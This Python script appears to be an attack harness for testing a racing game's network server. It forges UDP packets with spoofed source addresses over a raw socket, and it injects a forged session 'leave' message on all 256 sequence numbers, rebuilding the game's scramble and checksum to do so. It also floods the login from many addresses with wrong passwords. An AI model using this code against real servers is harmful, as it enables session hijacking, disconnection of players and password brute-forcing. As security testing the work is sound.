#!/usr/bin/env python3
"""A stranger on the race's network segment, for net_attack.sh: datagrams with a source
address of its choosing (a raw socket writes the IP header), and password guesses from many
addresses of its own, each proven the way a real client proves it.

    net_forge.py hello SRC DST [N]             hellos of another session
    net_forge.py login SRC DST USER PASSWORD [N]
    net_forge.py leave SRC DST                  the leave message on each of 256 sequences
    net_forge.py ping SRC DST [N]
    net_forge.py guess HOST FIRST COUNT ROUNDS  wrong passwords from COUNT addresses

SRC and DST are address:port. Each forging command prints "SENT <datagrams> <bytes>" (UDP
payload bytes). guess prints "HELD <addresses not tested every round> OF <COUNT> TESTED
<guesses the host tested> OF <guesses sent>".
"""

import select
import socket
import struct
import sys
import time
import zlib

LINK_PING, LINK_LOGIN, LINK_COOKIE, LINK_DENIED, LINK_REPLY = 10500, 10502, 10506, 10505, 10503
LOGIN_BYTES, COOKIE_BYTES, DENIED_BYTES, PING_BYTES = 64, 20, 84, 96


def addr(text):
    host, port = text.rsplit(":", 1)
    return host, int(port)


def checksum(data):
    if len(data) % 2:
        data += b"\0"
    s = sum(struct.unpack("!%dH" % (len(data) // 2), data))
    s = (s >> 16) + (s & 0xFFFF)
    s += s >> 16
    return ~s & 0xFFFF


class Forger:
    def __init__(self):
        self.sock = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
        self.sock.setsockopt(socket.IPPROTO_IP, socket.IP_HDRINCL, 1)
        self.datagrams = self.bytes = 0

    def send(self, src, dst, payload):
        (sip, sport), (dip, dport) = src, dst
        s, d = socket.inet_aton(sip), socket.inet_aton(dip)
        udp = struct.pack("!HHHH", sport, dport, 8 + len(payload), 0)
        pseudo = s + d + struct.pack("!BBH", 0, 17, len(udp) + len(payload))
        udp = udp[:6] + struct.pack("!H", checksum(pseudo + udp + payload) or 0xFFFF)
        ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 20 + len(udp) + len(payload), 0, 0, 64, 17,
                         0, s, d)
        self.sock.sendto(ip + udp + payload, (dip, 0))
        self.datagrams += 1
        self.bytes += len(payload)

    def report(self):
        print("SENT %d %d" % (self.datagrams, self.bytes))


def field(text, size):
    b = text.encode("latin-1")[: size - 1]
    return b + b"\0" * (size - len(b))


def login(user, password, tick=1, nonce=0x5EED, cookie=b"\0" * 8):
    return struct.pack("<I", LINK_LOGIN) + field(user, 32) + field(password, 12) + \
        struct.pack("<II", tick, nonce) + cookie


def hello():
    text = b"Sorvik racing network, keep-alive\0"
    p = bytes([1, 7, 0, ord("S")]) + b"XXXX" + b"X" + text
    return p + b"\0" * (54 - len(p))


# The reliable channel's scramble and check value, as both ends of the game compute them.
def scramble_table():
    t, x = [], 0x9E3779B9
    for _ in range(1024):
        x ^= (x << 13) & 0xFFFFFFFF
        x ^= x >> 17
        x ^= (x << 5) & 0xFFFFFFFF
        t.append((x >> 11) & 0xFF)
    return t


TABLE = scramble_table()


def scrambled(piece):
    p = bytearray(piece)
    pos = (p[0] * 131 + p[1] * 31 + p[2] * 7) & 1023
    step = ((p[0] ^ p[1]) | 1) & 1023
    for i in range(3, len(p)):
        p[i] ^= TABLE[pos]
        pos = (pos + step) & 1023
    return bytes(p)


def check_value(data, kind):
    return (~zlib.crc32(data, ~kind & 0xFFFFFFFF)) & 0xFFFF


def leave_pieces():
    message, kind = bytes([1]), 22  # the exit message: "I leave" / "you are sent away"
    for seq in range(256):
        piece = bytes([4, 9, seq]) + struct.pack("<HHH", len(message), check_value(message, kind),
                                                 kind) + message
        yield scrambled(piece)


def guess(host, first, count, tries):
    """Wrong passwords from `count` addresses from `first` on (each added to this machine),
    each LOGIN sent again with the cookie its address got, all addresses at once in each
    round; counts the guesses the host tested (answered "bad password")."""
    base = struct.unpack("!I", socket.inet_aton(first))[0]
    socks = []
    for i in range(count):
        s = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        s.bind((socket.inet_ntoa(struct.pack("!I", base + i)), 0))
        s.setblocking(False)
        socks.append(s)
    tested = [0] * count

    def answers(waiting_for):
        """Every datagram the sockets get until each in waiting_for got one of the kind it
        waits for (or a short time is up): the cookies by socket; a denial for a bad password
        counts a guess tested at that address, whenever it comes."""
        cookies, end = {}, time.time() + 0.3
        while waiting_for and time.time() < end:
            ready, _, _ = select.select(socks, [], [], 0.02)
            for s in ready:
                i = socks.index(s)
                while True:
                    try:
                        a = s.recv(512)
                    except BlockingIOError:
                        break
                    kind = struct.unpack("<I", a[:4])[0] if len(a) >= 4 else 0
                    if len(a) == COOKIE_BYTES and kind == LINK_COOKIE:
                        cookies[i] = a[12:20]
                    elif len(a) == DENIED_BYTES and b"bad password\0" in a:
                        tested[i] += 1
                    waiting_for.discard(i)
        return cookies

    def each(send, which):
        for n, i in enumerate(which):
            send(i, socks[i])
            if n % 32 == 31:
                time.sleep(0.01)  # not more at once than the host's socket holds

    everyone = range(count)
    for t in range(tries):
        nonce = 1000 + t
        each(lambda i, s: s.sendto(login("eve%d" % i, "guess%d" % t, t, nonce), host), everyone)
        cookies = answers(set(everyone))
        each(lambda i, s: s.sendto(login("eve%d" % i, "guess%d" % t, t, nonce, cookies[i]), host),
             list(cookies))
        answers(set(cookies))
    held = sum(1 for n in tested if n < tries)
    print("HELD %d OF %d TESTED %d OF %d" % (held, count, sum(tested), count * tries))


def main(argv):
    what = argv[1]
    if what == "guess":
        guess(addr(argv[2]), argv[3], int(argv[4]), int(argv[5]))
        return 0
    f = Forger()
    src, dst = addr(argv[2]), addr(argv[3])
    if what == "hello":
        for _ in range(int(argv[4]) if len(argv) > 4 else 1):
            f.send(src, dst, hello())
    elif what == "login":
        for k in range(int(argv[6]) if len(argv) > 6 else 1):
            f.send(src, dst, login(argv[4], argv[5], k))
            time.sleep(0.001)
    elif what == "leave":
        for piece in leave_pieces():
            f.send(src, dst, piece)
    elif what == "ping":
        ping = struct.pack("<II", LINK_PING, 12345) + field("stranger", 32)
        for _ in range(int(argv[4]) if len(argv) > 4 else 1):
            f.send(src, dst, ping + b"\0" * (PING_BYTES - len(ping)))
    else:
        print(__doc__)
        return 2
    f.report()
    return 0


if __name__ == "__main__":
    sys.exit(main(sys.argv))
